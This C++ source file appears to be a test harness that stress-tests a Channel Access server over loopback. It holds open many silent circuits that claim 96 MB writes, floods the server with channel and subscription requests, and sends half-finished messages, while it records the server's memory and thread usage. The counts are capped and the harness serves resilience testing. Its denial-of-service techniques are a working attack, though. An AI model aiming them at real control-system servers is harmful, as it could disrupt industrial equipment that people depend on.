// What one client can make a Channel Access server hold: a small, bounded attack program for
// loopback inside a private network namespace. It opens circuits to host:port, does one thing to
// them, and samples the server process's resident memory and thread count (from /proc) while it
// holds them, then closes everything and samples again.
//
//   caAttack PID PORT big N        N circuits, each VERSION then a WRITE announcing 96 MB, then silence
//   caAttack PID PORT idle N       N circuits that send nothing at all
//   caAttack PID PORT chans N NAME one circuit, N CREATE_CHAN of NAME
//   caAttack PID PORT subs N NAME  one circuit, one channel, N EVENT_ADD on it
//   caAttack PID PORT half S       one circuit, a message stopped half-way; waits up to S seconds
//                                  for the server to close it
//
// Every count is capped (at most 20000 circuits, 200000 messages) and every wait is bounded.
// Output: one line of name=value pairs.
#include <arpa/inet.h>
#include <errno.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <netinet/tcp.h>
#include <poll.h>
#include <stdint.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/socket.h>
#include <time.h>
#include <unistd.h>

#include <algorithm>
#include <fstream>
#include <string>
#include <vector>

namespace {

double now()
{
    timespec ts;
    clock_gettime(CLOCK_MONOTONIC, &ts);
    return ts.tv_sec + ts.tv_nsec * 1e-9;
}

void put16(uint8_t *p, uint16_t v)
{
    p[0] = static_cast<uint8_t>(v >> 8);
    p[1] = static_cast<uint8_t>(v);
}
void put32(uint8_t *p, uint32_t v)
{
    for (int i = 0; i < 4; i++)
        p[i] = static_cast<uint8_t>(v >> (24 - 8 * i));
}
uint16_t get16(const uint8_t *p) { return static_cast<uint16_t>((p[0] << 8) | p[1]); }
uint32_t get32(const uint8_t *p)
{
    return (uint32_t(p[0]) << 24) | (uint32_t(p[1]) << 16) | (uint32_t(p[2]) << 8) | p[3];
}

void header(std::vector<uint8_t> &out, uint16_t cmd, uint16_t size, uint16_t type, uint16_t count, uint32_t p1,
            uint32_t p2)
{
    uint8_t h[16];
    put16(h, cmd);
    put16(h + 2, size);
    put16(h + 4, type);
    put16(h + 6, count);
    put32(h + 8, p1);
    put32(h + 12, p2);
    out.insert(out.end(), h, h + 16);
}

void message(std::vector<uint8_t> &out, uint16_t cmd, uint16_t type, uint16_t count, uint32_t p1, uint32_t p2,
             const void *payload, size_t n)
{
    size_t padded = (n + 7) & ~size_t(7);
    header(out, cmd, static_cast<uint16_t>(padded), type, count, p1, p2);
    size_t at = out.size();
    out.resize(at + padded, 0);
    if (n)
        memcpy(&out[at], payload, n);
}

struct Sample {
    long rssKiB = 0;
    long threads = 0;
};

Sample sample(int pid)
{
    Sample s;
    std::ifstream in("/proc/" + std::to_string(pid) + "/status");
    std::string key;
    while (in >> key) {
        if (key == "VmRSS:")
            in >> s.rssKiB;
        else if (key == "Threads:")
            in >> s.threads;
        std::string rest;
        std::getline(in, rest);
    }
    return s;
}

int connectTo(uint16_t port)
{
    int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    if (fd < 0)
        return -1;
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(port);
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    if (connect(fd, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0) {
        close(fd);
        return -1;
    }
    int one = 1;
    setsockopt(fd, IPPROTO_TCP, TCP_NODELAY, &one, sizeof one);
    return fd;
}

bool sendAll(int fd, const std::vector<uint8_t> &b)
{
    size_t off = 0;
    double until = now() + 10;
    while (off < b.size() && now() < until) {
        ssize_t n = send(fd, b.data() + off, b.size() - off, MSG_NOSIGNAL | MSG_DONTWAIT);
        if (n > 0) {
            off += static_cast<size_t>(n);
            continue;
        }
        if (n < 0 && errno != EAGAIN && errno != EINTR)
            return false;
        pollfd p{fd, POLLOUT, 0};
        poll(&p, 1, 100);
    }
    return off == b.size();
}

// What a circuit sent back, parsed as it comes.
struct Replies {
    std::vector<uint8_t> buf;
    long messages = 0, errors = 0, created = 0, updates = 0;
    bool closed = false;
    std::string firstError;

    void take(int fd)
    {
        uint8_t tmp[65536];
        for (;;) {
            ssize_t n = recv(fd, tmp, sizeof tmp, MSG_DONTWAIT);
            if (n == 0 || (n < 0 && errno != EAGAIN && errno != EINTR)) {
                closed = true;
                break;
            }
            if (n < 0)
                break;
            buf.insert(buf.end(), tmp, tmp + n);
        }
        size_t at = 0;
        while (buf.size() - at >= 16) {
            uint32_t size = get16(&buf[at + 2]);
            size_t hs = 16;
            if (size == 0xffff) {
                if (buf.size() - at < 24)
                    break;
                size = get32(&buf[at + 16]);
                hs = 24;
            }
            if (buf.size() - at < hs + size)
                break;
            uint16_t cmd = get16(&buf[at]);
            messages++;
            if (cmd == 11) {
                errors++;
                if (firstError.empty() && size > 16) {
                    const char *text = reinterpret_cast<const char *>(&buf[at + hs + 16]);
                    firstError.assign(text, strnlen(text, size - 16));
                }
            } else if (cmd == 18) {
                created++;
            } else if (cmd == 1 && size > 0) {
                updates++;
            }
            at += hs + size;
        }
        buf.erase(buf.begin(), buf.begin() + static_cast<long>(at));
    }
};

void hello(std::vector<uint8_t> &out)
{
    header(out, 0, 0, 0, 13, 0, 0);
    message(out, 20, 0, 0, 0, 0, "attack", 7);
    message(out, 21, 0, 0, 0, 0, "localhost", 10);
}

// Waits up to seconds, taking replies from every circuit and following the server's peak.
void hold(int pid, std::vector<int> &fds, std::vector<Replies> &replies, double seconds, Sample &peak,
          bool untilAllClosed = false)
{
    double until = now() + seconds;
    std::vector<pollfd> p(fds.size());
    while (now() < until) {
        for (size_t i = 0; i < fds.size(); i++)
            p[i] = {fds[i], static_cast<short>(replies[i].closed ? 0 : POLLIN), 0};
        poll(p.data(), p.size(), 100);
        for (size_t i = 0; i < fds.size(); i++)
            if (p[i].revents)
                replies[i].take(fds[i]);
        Sample s = sample(pid);
        peak.rssKiB = std::max(peak.rssKiB, s.rssKiB);
        peak.threads = std::max(peak.threads, s.threads);
        if (untilAllClosed &&
            std::all_of(replies.begin(), replies.end(), [](const Replies &r) { return r.closed; }))
            break;
    }
}

} // namespace

int main(int argc, char **argv)
{
    if (argc < 5) {
        fprintf(stderr, "usage: caAttack PID PORT big|idle|chans|subs|half N [NAME]\n");
        return 2;
    }
    int pid = atoi(argv[1]);
    uint16_t port = static_cast<uint16_t>(atoi(argv[2]));
    std::string mode = argv[3];
    long n = std::max(1L, atol(argv[4]));
    std::string name = argc > 5 ? argv[5] : "";
    Sample before = sample(pid), peak = before;
    std::vector<int> fds;
    std::vector<Replies> replies;
    double started = now();
    double closedAfter = -1;

    if (mode == "big" || mode == "idle") {
        n = std::min(n, 20000L);
        for (long i = 0; i < n; i++) {
            int fd = connectTo(port);
            if (fd < 0)
                break;
            fds.push_back(fd);
            if (mode == "big") {
                // 40 bytes: VERSION, then the extended header of a WRITE of 96 MB, then nothing.
                std::vector<uint8_t> b;
                header(b, 0, 0, 0, 13, 0, 0);
                header(b, 4, 0xffff, 5, 0, 1, 1);
                uint8_t ext[8];
                put32(ext, 96u << 20);
                put32(ext + 4, 24u << 20);
                b.insert(b.end(), ext, ext + 8);
                sendAll(fd, b);
            }
        }
        replies.resize(fds.size());
        hold(pid, fds, replies, 4.0, peak);
    } else if (mode == "chans" || mode == "subs") {
        n = std::min(n, 200000L);
        int fd = connectTo(port);
        if (fd < 0) {
            fprintf(stderr, "caAttack: cannot connect: %s\n", strerror(errno));
            return 1;
        }
        fds.push_back(fd);
        replies.resize(1);
        std::vector<uint8_t> b;
        hello(b);
        uint32_t sid = 0;
        if (mode == "subs") {
            message(b, 18, 0, 0, 1, 13, name.c_str(), name.size() + 1);
            sendAll(fd, b);
            b.clear();
            // The SID from the CREATE_CHAN reply.
            double until = now() + 10;
            while (now() < until && !sid) {
                pollfd p{fd, POLLIN, 0};
                poll(&p, 1, 100);
                uint8_t tmp[4096];
                ssize_t k = recv(fd, tmp, sizeof tmp, MSG_DONTWAIT);
                for (ssize_t at = 0; at + 16 <= k; at += 16 + get16(tmp + at + 2))
                    if (get16(tmp + at) == 18)
                        sid = get32(tmp + at + 12);
            }
            if (!sid) {
                fprintf(stderr, "caAttack: %s did not connect\n", name.c_str());
                return 1;
            }
        }
        const uint8_t mask[16] = {0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 5, 0, 0};
        for (long i = 0; i < n; i++) {
            if (mode == "chans")
                message(b, 18, 0, 0, static_cast<uint32_t>(i + 10), 13, name.c_str(), name.size() + 1);
            else
                message(b, 1, 6, 1, sid, static_cast<uint32_t>(i + 10), mask, sizeof mask);
            if (b.size() > 60000 || i + 1 == n) {
                sendAll(fd, b);
                b.clear();
                replies[0].take(fd);
            }
        }
        hold(pid, fds, replies, 4.0, peak);
    } else if (mode == "half") {
        int fd = connectTo(port);
        if (fd < 0)
            return 1;
        fds.push_back(fd);
        replies.resize(1);
        std::vector<uint8_t> b;
        hello(b);
        // An ECHO announcing 64 bytes, of which 8 come.
        header(b, 23, 64, 0, 0, 0, 0);
        b.resize(b.size() + 8, 0);
        sendAll(fd, b);
        hold(pid, fds, replies, std::min<double>(n, 600), peak, true);
        if (replies[0].closed)
            closedAfter = now() - started;
    } else {
        fprintf(stderr, "caAttack: unknown mode %s\n", mode.c_str());
        return 2;
    }

    long closed = 0, errors = 0, created = 0, updates = 0;
    std::string firstError;
    for (Replies &r : replies) {
        closed += r.closed;
        errors += r.errors;
        created += r.created;
        updates += r.updates;
        if (firstError.empty())
            firstError = r.firstError;
    }
    for (int fd : fds)
        close(fd);
    // Give the server time to let go of what it held.
    sleep(3);
    Sample after = sample(pid);
    printf("mode=%s n=%ld circuits=%zu closed_by_server=%ld errors=%ld created=%ld updates=%ld "
           "rss_before_MiB=%.1f rss_peak_MiB=%.1f rss_after_MiB=%.1f threads_before=%ld threads_peak=%ld "
           "threads_after=%ld",
           mode.c_str(), n, fds.size(), closed, errors, created, updates, before.rssKiB / 1024.0,
           peak.rssKiB / 1024.0, after.rssKiB / 1024.0, before.threads, peak.threads, after.threads);
    if (closedAfter >= 0)
        printf(" closed_after_s=%.1f", closedAfter);
    printf(" first_error=\"%s\"\n", firstError.c_str());
    return 0;
}
